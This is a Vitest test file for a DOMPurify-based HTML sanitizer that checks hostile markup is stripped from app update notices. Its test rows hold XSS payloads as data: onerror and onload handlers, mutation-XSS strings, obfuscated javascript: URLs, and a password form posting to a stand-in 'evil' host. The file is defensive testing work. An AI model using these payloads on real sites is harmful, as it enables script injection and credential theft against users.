// @vitest-environment jsdom
// happy-dom's parser does not give DOMPurify the document it expects (handlers survive there), so
// the cleaner is checked in jsdom.
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import DOMPurify from 'dompurify';
import { isHttpAddress, safeHtml } from './safe_html';

// Images are kept only when their origin is among the configured ones, so the hosts are fixed here
// and do not depend on the environment the tests run in.
beforeEach(() => {
  vi.stubEnv('VITE_API_HOST', 'https://api.example.cn/');
  vi.stubEnv('VITE_WEBVIEW_HOST', 'https://h5.example.cn/');
  vi.stubEnv('VITE_GOODS_EDITOR_HOST', 'https://goods.example.cn/');
});
afterEach(() => vi.unstubAllEnvs());

/** The cleaned text as the page would hold it once put in with innerHTML. */
function shown(html: string): HTMLElement {
  const box = document.createElement('div');
  // Parsing the cleaned string a second time matters: mutation XSS relies on markup that looks
  // harmless as a string and turns into something else when the page parses it again.
  box.innerHTML = safeHtml(html);
  return box;
}

/**
 * Gathers the attribute names of all elements inside the box and keeps those starting with "on",
 * so a handler is found whatever its event or element.
 */
const handlers = (box: HTMLElement) =>
  [...box.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name)).filter((n) => n.startsWith('on'));

describe('safeHtml', () => {
  // The third column is a selector that must match nothing after cleaning. The srcset row looks
  // for the attribute and not for img, because its src is on a configured host and the image
  // itself may stay. In the onerror row, src "x" resolves against the page's own address, which is
  // not a configured origin, so the whole image goes.
  it.each([
    ['a form with a password field', '<p>新版本</p><form action="https://evil.example.com/steal"><input type="password" name="p"><button>登录</button></form>', 'form, input, button'],
    ['a style after text', '<p>新版本</p><style>.version-update__buttons{display:none}</style>', 'style'],
    ['a style attribute that covers the app', '<p>新版本</p><div style="position:fixed;inset:0;z-index:99999">x</div>', '[style]'],
    ['a class of the app\'s own sheets', '<p>新版本</p><div class="van-overlay">x</div>', '[class]'],
    ['a remote img', '<p>新版本</p><img src="https://tracker.example.com/p.gif">', 'img'],
    ['an img by srcset', '<p>新版本</p><img src="https://api.example.cn/a.png" srcset="https://tracker.example.com/p.gif 2x">', '[srcset]'],
    ['img onerror', '<p>新版本</p><img src="x" onerror="alert(1)">', 'img'],
    ['svg script', '<p>新版本</p><svg><script>alert(1)</script><circle r="1"/></svg>', 'svg, script'],
    ['svg onload', '<p>新版本</p><svg onload="alert(1)"></svg>', 'svg'],
    ['iframe srcdoc', '<p>新版本</p><iframe srcdoc="<script>parent.alert(1)</script>"></iframe>', 'iframe'],
    ['meta refresh', '<p>新版本</p><meta http-equiv="refresh" content="0;url=https://evil.example.com">', 'meta'],
    ['a link sheet', '<p>新版本</p><link rel="stylesheet" href="https://evil.example.com/x.css">', 'link'],
    ['object and embed', '<p>新版本</p><object data="https://evil.example.com/x"></object><embed src="https://evil.example.com/y">', 'object, embed'],
    ['a video from elsewhere', '<p>新版本</p><video poster="https://evil.example.com/p.png"><source src="https://evil.example.com/v.mp4"></video>', 'video, source'],
    ['a base that moves every link', '<p>新版本</p><base href="https://evil.example.com/">', 'base'],
    ['mutation XSS through noscript', '<p>新版本</p><noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>', 'img'],
    ['mutation XSS through math and style', '<p>新版本</p><math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>', 'img, math, style'],
    ['mutation XSS through a comment', '<p>新版本</p><!--<img src="--><img src=x onerror=alert(1)//">', 'img'],
  ])('%s: the text stays, the rest goes', (_, html, gone) => {
    const box = shown(html);
    // The text before the hostile part must survive, otherwise a cleaner that returned nothing
    // would pass every row.
    expect(box.textContent).toContain('新版本');
    expect(box.querySelectorAll(gone)).toHaveLength(0);
    expect(handlers(box)).toEqual([]);
  });

  // The entity &#x09; becomes a tab when the attribute is parsed, so that row checks a scheme
  // split by whitespace. "/relative/page" loses its address because it is parsed without a base,
  // which throws and counts as no link.
  it.each([
    ['https://example.com/notes', 'https://example.com/notes'],
    ['http://example.com/notes', 'http://example.com/notes'],
    ['javascript:alert(1)', null],
    ['JaVaScRiPt:alert(1)', null],
    ['java&#x09;script:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['/relative/page', null],
    ['tel:10086', null],
  ])('a link to %s keeps the address %s', (href, kept) => {
    const box = shown(`<a href="${href}">详情</a>`);
    const a = box.querySelector('a')!;
    // Only the address is dropped: the link element and its text stay readable.
    expect(a.textContent).toBe('详情');
    expect(a.getAttribute('href')).toBe(kept);
    if (kept) expect(a.getAttribute('target')).toBe('_blank');
  });

  // An origin is scheme, host and port together, so port 8443 or plain http on a configured host
  // counts as a different origin.
  it.each([
    ['the back end', 'https://api.example.cn/files/a.png', true],
    ['the web pages', 'https://h5.example.cn/img/b.png', true],
    ['the goods editor', 'https://goods.example.cn/c.png', true],
    ['another host', 'https://cdn.example.com/c.png', false],
    ['another port of a configured host', 'https://api.example.cn:8443/a.png', false],
    ['plain http of a configured https host', 'http://api.example.cn/a.png', false],
    ['a data address', 'data:image/png;base64,iVBORw0KGgo=', false],
    ['no address', '', false],
  ])('an image from %s is kept: %s', (_, src, kept) => {
    const box = shown(`<p>图</p><img src="${src}" alt="x">`);
    expect(box.querySelectorAll('img')).toHaveLength(kept ? 1 : 0);
  });

  it('keeps simple markup', () => {
    const box = shown('<h3>更新</h3><ol><li><b>巡检</b>优化</li></ol><p><i>修复</i><br>已知问题</p>');
    // Compared as an exact string, so an added, dropped or reordered tag fails the test.
    expect(box.innerHTML).toBe('<h3>更新</h3><ol><li><b>巡检</b>优化</li></ol><p><i>修复</i><br>已知问题</p>');
  });

  it('leaves other uses of DOMPurify alone', () => {
    // This first call makes sure the module's own cleaner and its hook exist. The shared DOMPurify
    // must then still keep an image from a host that is not configured.
    shown('<a href="javascript:1">x</a>');
    expect(DOMPurify.sanitize('<img src="https://cdn.example.com/a.png">')).toContain('img');
  });

  it('shows the text as text where the cleaner cannot run', () => {
    vi.spyOn(DOMPurify, 'isSupported', 'get').mockReturnValue(false);
    // The escaping runs in one pass, so the ampersands it adds are not escaped again: "a & b"
    // gives one "&amp;".
    expect(safeHtml('<b onclick="x()">a & b</b>')).toBe('&lt;b onclick=&quot;x()&quot;&gt;a &amp; b&lt;/b&gt;');
  });

  it.each([null, undefined, ''])('%s gives ""', (v) => {
    expect(safeHtml(v)).toBe('');
  });

  it.each([
    ['https://a.example.com', true],
    [' http://a.example.com ', true],
    ['javascript:1', false],
    ['', false],
    [null, false],
  ])('isHttpAddress(%j) is %s', (href, expected) => {
    expect(isHttpAddress(href)).toBe(expected);
  });
});

describe('safeHtml with a document of the app\'s own', () => {
  // The base configuration accepts the HTML profile only, so svg, math and their children have to
  // be named here to survive.
  const extra = { tags: ['ky-bird', 'svg', 'circle', 'math', 'mi'], attributes: ['cx', 'r'], inPageLinks: true };

  it('keeps the added tags and links within the document, and still drops what the configuration forbids', () => {
    const box = document.createElement('div');
    box.innerHTML = safeHtml(
      '<p id="top"><a href="#end">下</a></p><ky-bird>鸟</ky-bird><svg><circle cx="1" r="2"/><script>alert(1)</script></svg><math><mi>x</mi></math><style>p{}</style><a href="javascript:alert(1)">x</a><p id="end"></p>',
      extra,
    );
    expect(box.querySelector('ky-bird')?.textContent).toBe('鸟');
    expect(box.querySelector('svg circle')?.getAttribute('r')).toBe('2');
    expect(box.querySelector('math mi')?.textContent).toBe('x');
    // "#end" is not an http address; it survives only because inPageLinks is on for this call.
    expect(box.querySelector('a[href="#end"]')).not.toBeNull();
    expect(box.querySelectorAll('script, style, a[href^="javascript"]')).toHaveLength(0);
    expect(handlers(box)).toEqual([]);
  });

  // Without the extra argument "#end" fails the http check and loses its href, while the a element
  // stays, hence the selector a[href].
  it('server HTML keeps none of them', () => {
    const box = shown('<p><a href="#end">下</a></p><ky-bird>鸟</ky-bird><svg><circle r="2"/></svg>');
    expect(box.querySelectorAll('ky-bird, svg, a[href]')).toHaveLength(0);
  });
});
